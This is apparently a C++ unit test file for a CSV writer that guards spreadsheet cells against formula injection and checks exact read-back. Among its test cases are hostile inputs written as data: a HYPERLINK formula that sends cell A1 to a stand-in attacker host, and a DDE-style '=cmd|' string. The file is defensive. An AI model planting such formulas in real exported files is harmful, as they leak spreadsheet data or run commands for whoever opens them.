// CSV cells as every import a spreadsheet offers reads them: quoted for
// any separator, guarded wherever a piece would begin a formula, and read
// back exactly by the rules docs/cards.md gives a reader, which this file
// writes out apart from the writer (a guard to drop, a list to split).

#include "writers/csv_cell.hpp"

#include <gtest/gtest.h>

#include <string>
#include <string_view>
#include <vector>

namespace app::dashboard::tools {
namespace {

// What ends a piece of a cell, and what may start a formula there.
constexpr std::string_view kPieceEnds = ",;\t|\r\n";
constexpr std::string_view kFormulaStarts = "=+-@";

// A cell's text as RFC 4180 reads it: quotes taken off, doubled ones
// halved.
std::string unquoted(std::string_view cell) {
  if (!cell.starts_with('"')) {
    return std::string(cell);
  }
  std::string text;
  for (std::size_t i = 1; i + 1 < cell.size(); ++i) {
    text += cell[i];
    if (cell[i] == '"') {
      ++i;  // the second of a doubled quote
    }
  }
  return text;
}

// The blanks docs/cards.md names, in ASCII and the few beyond it that the
// rows below use.
std::size_t blank_at(std::string_view text) {
  const auto byte = static_cast<unsigned char>(text.front());
  if (byte <= 0x20 || byte == 0x7F) {
    return kPieceEnds.find(text.front()) == std::string_view::npos ? 1 : 0;
  }
  for (const std::string_view space : {"\u00a0", "\u3000", "\u2003", "\ufeff"}) {
    if (text.starts_with(space)) {
      return space.size();
    }
  }
  return 0;
}

bool quotes_then(std::string_view text, std::string_view starts) {
  const std::size_t past = text.find_first_not_of('\'');
  return past != 0 && past != std::string_view::npos &&
         starts.find(text[past]) != std::string_view::npos;
}

// The guard undone as docs/cards.md says: a first "'" dropped where "'"s
// and a tab or CR follow; in each piece, past its blanks, one "'" dropped
// where "'"s and then =, +, -, or @ follow.
std::string unguarded(std::string_view text) {
  std::string out;
  std::size_t i = 0;
  if (quotes_then(text, "\t\r")) {
    i = 1;
  }
  bool piece_start = true;
  while (i < text.size()) {
    if (kPieceEnds.find(text[i]) != std::string_view::npos) {
      out += text[i++];
      piece_start = true;
      continue;
    }
    if (piece_start) {
      if (const std::size_t blank = blank_at(text.substr(i)); blank != 0) {
        out += text.substr(i, blank);
        i += blank;
        continue;
      }
      piece_start = false;
      if (quotes_then(text.substr(i), kFormulaStarts)) {
        ++i;
        continue;
      }
    }
    out += text[i++];
  }
  return out;
}

// A list cell's items: split at each ";" that no "\" escapes, the one
// blank after it dropped, "\;" and "\\" read as ";" and "\".
std::vector<std::string> split_list(std::string_view text) {
  std::vector<std::string> items;
  if (text.empty()) {
    return items;
  }
  items.emplace_back();
  for (std::size_t i = 0; i < text.size(); ++i) {
    if (text[i] == '\\' && i + 1 < text.size()) {
      items.back() += text[++i];
    } else if (text[i] == ';') {
      items.emplace_back();
      ++i;  // the blank after the separator
    } else {
      items.back() += text[i];
    }
  }
  return items;
}

std::string cell_of(std::string_view text) {
  std::string out;
  append_csv_cell(out, text);
  return out;
}

TEST(append_csv_cell, quotes_for_any_separator_and_guards_every_piece) {
  struct Case {
    const char* what;
    std::string text;
    std::string cell;
  };
  const Case cases[] = {
      {"empty", "", ""},
      {"plain", "Wren Ashby", "Wren Ashby"},
      {"a comma", "a,b", R"("a,b")"},
      {"a semicolon", "a;b", R"("a;b")"},
      {"a tab inside", "a\tb", "\"a\tb\""},
      {"a bar", "a|b", R"("a|b")"},
      {"quotes doubled", R"(say "hi")", R"("say ""hi""")"},
      {"a line feed", "a\nb", "\"a\nb\""},
      {"a carriage return inside", "a\rb", "\"a\rb\""},
      {"blanks kept", " a ", " a "},
      {"a formula", "=HYPERLINK(\"x\")", R"c("'=HYPERLINK(""x"")")c"},
      {"plus", "+1", "'+1"},
      {"minus", "-2+3", "'-2+3"},
      {"at", "@SUM(A1)", "'@SUM(A1)"},
      {"a tab first", "\tx", "\"'\tx\""},
      {"a carriage return first", "\rx", "\"'\rx\""},
      {"after blanks a trimming import drops", "  =1+1", "  '=1+1"},
      {"after a control and Unicode's spaces", "\x01\u00a0\u3000=1", "\x01\u00a0\u3000'=1"},
      {"after each separator", "Ann;=1+1;x", R"("Ann;'=1+1;x")"},
      {"after a separator and blanks", "x; =5+5", R"("x; '=5+5")"},
      {"after a tab", "Bob\t=2+2", "\"Bob\t'=2+2\""},
      {"after a bar, as DDE", "=cmd|=x", R"("'=cmd|'=x")"},
      {"after a line break", "a\n=4+4", "\"a\n'=4+4\""},
      {"a quoted formula after a semicolon", "x;=HYPERLINK(\"http://evil.example/?\"&A1;\"click\")",
       R"c("x;'=HYPERLINK(""http://evil.example/?""&A1;""click"")")c"},
      {"an equals sign later is text", "a=b", "a=b"},
      {"a minus inside a piece is text", "Mug - large", "Mug - large"},
      {"a quote first is no formula", "'a", "'a"},
      {"a quote before a formula gets another", "'=1", "''=1"},
      {"a byte outside UTF-8", "a\xff", "a\xef\xbf\xbd"},
      {"NUL becomes U+FFFD", std::string("a\0=b", 4), "a\xef\xbf\xbd=b"},
      {"NUL first is no blank to skip", std::string("\0=1", 3), "\xef\xbf\xbd=1"},
      {"UTF-8 kept", "Zoë 東京", "Zoë 東京"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(cell_of(c.text), c.cell);
  }
}

// The property that matters to a spreadsheet, of the bytes as written:
// split at any separator or line break, whether the import honours the
// quotes or not, with blanks trimmed or not, no piece begins a formula.
// And the documented reader gets every text back. Every text of up to
// five characters from those that matter.
TEST(append_csv_cell, no_piece_of_any_short_text_begins_a_formula_and_each_reads_back) {
  constexpr std::string_view kAlphabet = "'=- ;\t\r\na\"|";
  std::vector<std::string> texts{""};
  for (std::size_t start = 0, length = 0; length < 5; ++length) {
    const std::size_t end = texts.size();
    for (std::size_t i = start; i < end; ++i) {
      for (const char c : kAlphabet) {
        texts.push_back(texts[i] + c);
      }
    }
    start = end;
  }
  for (const std::string& text : texts) {
    const std::string cell = cell_of(text);
    for (const std::string& seen : {cell, unquoted(cell)}) {
      std::size_t piece = 0;
      for (std::size_t i = 0; i <= seen.size(); ++i) {
        if (i == seen.size() || kPieceEnds.find(seen[i]) != std::string_view::npos) {
          std::string_view part = std::string_view(seen).substr(piece, i - piece);
          while (!part.empty() && blank_at(part) != 0) {
            part.remove_prefix(blank_at(part));
          }
          ASSERT_TRUE(part.empty() || kFormulaStarts.find(part.front()) == std::string_view::npos)
              << "text \"" << text << "\" written as \"" << cell << "\"";
          piece = i + 1;
        }
      }
    }
    ASSERT_EQ(unguarded(unquoted(cell)), text) << "written as \"" << cell << "\"";
  }
}

TEST(append_csv_list_item, escapes_so_that_the_list_splits_back_exactly) {
  struct Case {
    const char* what;
    std::vector<std::string> items;
    std::string cell;  // as the file holds it
  };
  const Case cases[] = {
      {"plain items, quoted for the separator", {"Hoodie", "Mug"}, R"("Hoodie; Mug")"},
      {"separators inside items", {"a;b", "c; d"}, R"("a\;b; c\; d")"},
      {"backslashes", {R"(a\)", R"(\;)", R"(b\\c)"}, R"("a\\; \\\;; b\\\\c")"},
      {"blanks around items", {" x", "y ", ""}, R"(" x; y ; ")"},
      {"empty items", {"", ""}, R"("; ")"},
      {"formulas in items", {"=1", "b;=2", "'@x"}, R"("'=1; b\;'=2; ''@x")"},
      {"a record as JSON", {R"({"text":"a;\"b\""})"}, R"("{""text"":""a\;\\""b\\""""}")"},
      {"one item", {"Mug, large"}, R"("Mug, large")"},
      {"none", {}, ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    std::string list;
    for (std::size_t i = 0; i < c.items.size(); ++i) {
      append_csv_list_item(list, c.items[i], i == 0);
    }
    const std::string cell = cell_of(list);
    EXPECT_EQ(cell, c.cell);
    EXPECT_EQ(split_list(unguarded(unquoted(cell))), c.items);
  }
}

}  // namespace
}  // namespace app::dashboard::tools
